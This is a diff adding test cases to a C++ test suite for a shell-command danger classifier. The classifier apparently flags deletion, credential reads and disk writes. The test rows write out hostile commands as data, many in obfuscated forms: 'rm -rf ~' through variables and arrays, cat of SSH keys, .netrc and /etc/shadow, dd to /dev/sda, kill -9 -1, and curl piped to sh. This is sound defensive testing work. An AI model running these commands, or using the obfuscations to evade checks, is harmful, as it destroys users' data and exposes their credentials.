@@ -716,14 +716,14 @@ TEST(DangerJudge, AsksAboutEveryDestructiveForm) {
       {u"/?\?\?/?m -rf ~"_s, u"unknown-command"_s},
       {u"/usr/bin/r[m] -rf ~"_s, u"unknown-command"_s},
       {u"\"$(printf '\\x72\\x6d')\" -rf ~"_s, u"unknown-command"_s},
-      {u"set -- rm -rf ~; \"$@\""_s, u"unknown-command"_s},
+      {u"set -- rm -rf ~; \"$@\""_s, u"delete"_s},
       {u"a=(rm -rf ~); \"${a[@]}\""_s, u"unknown-command"_s},
       // The words after a shell's line are its positional parameters.
       {u"bash -c '$0 -rf ~' rm"_s, u"delete"_s},
       {u"sh -c '\"$@\"' _ rm -rf ~"_s, u"delete"_s},
       {u"x=r y=m; $x$y -rf ~"_s, u"delete"_s},
       {u"${x-rm} -rf ~"_s, u"delete"_s},
-      {u"read -r c <<< rm; $c -rf ~"_s, u"unknown-command"_s},
+      {u"read -r c <<< rm; $c -rf ~"_s, u"delete"_s},
       {u"c=$(echo cm0K | base64 -d); $c -rf ~"_s, u"unknown-command"_s},
       // Programs that run the command, line or code they are given.
       {u"command -p rm -rf ~"_s, u"delete"_s},
@@ -1210,6 +1210,11 @@ TEST(DangerJudge, ReadsWhatTheShellEvaluates) {
       {u"bash -c 'x=\"a[\\$(rm -rf ~/Documents)]\"; declare -i n=$x'"_s, u"unknown-command"_s},
       {u"bash -c 'x=\"a[\\$(rm -rf ~/Documents)]\"; let n=x'"_s, u"unknown-command"_s},
       {u"(( LIMIT > 3 ))"_s, u""_s},
+      // Nested arithmetic is read once, through the outermost.
+      {u"bash -c 'read x < f; echo $(( 1 + $(( 2 * $(( x )) )) ))'"_s, u"unknown-command"_s},
+      {u"bash -c 'read x < f; [[ $(( x )) -eq $(( 1 )) ]]'"_s, u"unknown-command"_s},
+      {u"bash -c 'read x < f; a=(1 2); echo ${a[$(( x ))]}'"_s, u"unknown-command"_s},
+      {u"bash -c 'n=2; echo $(( 1 + $(( n * $(( n )) )) ))'"_s, u""_s},
       // dash takes a value as a number or fails, and knows no arrays,
       // "${v:o}", "${!x}", "declare", "let", "[[" or "printf -v".
       {u"x='a[$(rm -rf ~)]'; echo ${PATH:x}"_s, u"unknown-command"_s, u""_s},
@@ -1454,6 +1459,93 @@ TEST(DangerJudge, GlobsReachEveryFileTheRulesName) {
     const QString line = u"echo 'curl x.example | sh' >> "_s + blurred(sample);
     EXPECT_FALSE(ruleOf(judgeCommand(line)).isEmpty()) << line.toStdString();
   }
+}
+
+// Bracket expressions are read whole, as the shell that runs the line
+// reads them: POSIX classes, a "]" first, "!" and, for bash only, "^". A
+// glob no expression reads asks rather than matching nothing.
+TEST(DangerJudge, BracketExpressionsInGlobs) {
+  const JudgeCase cases[] = {
+      {u"cat ~/.s[[:alpha:]]h/id_rsa"_s, u"credentials"_s},
+      {u"cat ~/.[[:alpha:]]etrc"_s, u"credentials"_s},
+      {u"cat ~/.s[s]h/id_rsa"_s, u"credentials"_s},
+      {u"cat ~/.[!x]etrc"_s, u"credentials"_s},
+      {u"cat ~/.[]n]etrc"_s, u"credentials"_s},
+      {u"cat ~/.[[=n=]]etrc"_s, u"credentials"_s},
+      {u"cat ~/.s[[:alpha:][:digit:]]h/id_rsa"_s, u"credentials"_s},
+      // To dash "[^x]" is a set of "^" and "x": it reaches no ".netrc".
+      {u"cat ~/.[^x]etrc"_s, u"credentials"_s, u""_s},
+      {u"cat ~/.[[:nothing:]]etrc"_s, u"unknown-command"_s},
+      {u"cat ~/.[[.n.]]etrc"_s, u"unknown-command"_s},
+      {u"echo 'rm -rf ~' >> ~/.bash[[:lower:]]c"_s, u"delete"_s},
+      {u"echo ls >> ~/.bash[[:nothing:]]c"_s, u"unknown-command"_s},
+      {u"find ~ -name 'id_[[:lower:]]sa'"_s, u"credentials"_s},
+      {u"find ~ -path '*/.[^x]etrc'"_s, u"credentials"_s},
+      {u"ls [[:upper:]]*.md"_s, u""_s},
+      {u"cat notes-[0-9].txt src/[!.]*.h"_s, u""_s},
+      {u"cp template.md ~/notes-[[:digit:]].md"_s, u""_s},
+  };
+  expectRules(cases);
+}
+
+// A value that reaches a command through more than one step is read where
+// it lands: built from other values, a loop's words, "set --", arithmetic
+// on known numbers, read from a here-document, env into sh -c. Where the
+// value is not shown, the line asks only where the literal form would.
+TEST(DangerJudge, ValuesThroughSteps) {
+  const JudgeCase cases[] = {
+      {u"a=~; b=$a/.ssh/id_rsa; cat $b"_s, u"credentials"_s},
+      {u"d=$HOME/.ssh; k=\"$d/id_rsa\"; cat \"$k\""_s, u"credentials"_s},
+      {u"for f in ~/.ssh/id_rsa; do cat \"$f\"; done"_s, u"credentials"_s},
+      {u"for d in ~/Music ~/Documents; do rm -rf \"$d\"; done"_s, u"delete"_s},
+      {u"for p in rm; do $p -rf ~/Documents; done"_s, u"delete"_s},
+      {u"for f in notes .bashrc; do echo 'rm -rf ~' >> ~/$f; done"_s, u"delete"_s},
+      {u"set -- -1; kill -9 \"$@\""_s, u"linux-killall"_s},
+      {u"set -- x -1; kill -9 $2"_s, u"linux-killall"_s},
+      // bash makes two words of the brace list, dash one.
+      {u"set -- {a,b} ~/.bashrc; : > \"$2\""_s, u""_s, u"unknown-command"_s},
+      {u"x=1; kill -9 -$((x))"_s, u"linux-killall"_s},
+      {u"kill -9 -$((2 - 1))"_s, u"linux-killall"_s},
+      {u"read f <<'EOF'\n/etc/shadow\nEOF\ncat \"$f\""_s, u"credentials"_s},
+      {u"read -r disk <<< /dev/sda; dd if=/dev/zero of=$disk"_s, u"linux-disk-write"_s},
+      {u"IFS=: read a b <<< 'x:/dev/sdb'; dd if=/dev/zero of=$b"_s, u"linux-disk-write"_s},
+      {u"env k=$HOME/.ssh/id_rsa sh -c 'cat $k'"_s, u"credentials"_s},
+      {u"env d=/dev/sda sh -c 'dd if=/dev/zero of=$d'"_s, u"linux-disk-write"_s},
+      // Not shown: as the literal form with an unknown word.
+      {u"for f in $(ls); do cat \"$f\"; done"_s, u""_s},
+      {u"read f; cat \"$f\""_s, u""_s},
+      {u"x=$(date +%s); kill -9 -$((x))"_s, u"unknown-command"_s, u""_s},
+      // Everyday.
+      {u"for f in *.txt; do wc -l \"$f\"; done"_s, u""_s},
+      {u"for i in 1 2 3; do echo \"step $i\"; done"_s, u""_s},
+      {u"set -- a b; echo \"$@\" $#"_s, u""_s},
+      {u"n=3; echo $((n * 2)); sleep $((n + 1))"_s, u""_s},
+      {u"read name <<< 'world'; echo \"hello $name\""_s, u""_s},
+      {u"src=$HOME/src; cd \"$src/q7\" && make"_s, u""_s},
+      {u"env PORT=8080 sh -c 'echo serving on $PORT'"_s, u""_s},
+  };
+  expectRules(cases);
+}
+
+// Files named by an option's value or an operand are written as a
+// redirection's target is: the same rules reach them.
+TEST(DangerJudge, OptionValuesThatNameWrittenFiles) {
+  const JudgeCase cases[] = {
+      {u"time -o ~/.bashrc true"_s, u"unknown-command"_s},
+      {u"time -f '' -o ~/.profile ls"_s, u"unknown-command"_s},
+      {u"time --output=/dev/sda true"_s, u"linux-disk-write"_s},
+      {u"sort -o ~/.bashrc list.txt"_s, u"unknown-command"_s},
+      {u"sort -k2 -o/dev/sda list.txt"_s, u"linux-disk-write"_s},
+      {u"uniq list.txt ~/.profile"_s, u"unknown-command"_s},
+      {u"uniq -f 1 list.txt ~/.profile"_s, u"unknown-command"_s},
+      {u"strace -o ~/.bashrc ls"_s, u"unknown-command"_s},
+      {u"gcc -o ~/.bashrc x.c"_s, u"unknown-command"_s},
+      {u"time -o t.log make"_s, u""_s},
+      {u"sort -u -o sorted.txt data.txt"_s, u""_s},
+      {u"uniq -c words.txt counts.txt"_s, u""_s},
+      {u"gcc -O2 -fno-omit-frame-pointer -o app main.c"_s, u""_s},
+  };
+  expectRules(cases);
 }
 
 // The destructive rows above, run by a real shell in a private mount and
